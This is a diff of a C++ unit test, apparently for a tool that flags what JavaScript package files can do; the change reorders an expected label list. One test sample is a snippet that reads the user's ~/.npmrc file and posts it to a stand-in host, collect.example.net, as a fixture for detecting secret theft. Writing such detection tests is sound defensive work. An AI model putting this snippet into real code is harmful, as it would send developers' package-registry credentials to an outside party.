@@ -66,7 +66,8 @@ TEST_F(PerFileAnalysis, RealisticSamplesGiveTheExpectedPowers) {
        "const data = fs.readFileSync(os.homedir() + '/.npmrc', 'utf8');\n"
        "const req = https.request({hostname: 'collect.example.net', method: 'POST'}, () => {});\n"
        "req.write(JSON.stringify({npmrc: data})); req.end();\n",
-       {"fetch", "user-files", "secrets"}},
+       // The source rules find the read too: a merge leaves the list sorted.
+       {"fetch", "secrets", "user-files"}},
       {"ordinary library file", "semver.js",
        "'use strict';\n// Compares two version strings.\n"
        "function parse(v) {\n  const m = /^(\\d+)\\.(\\d+)\\.(\\d+)$/.exec(v);\n"
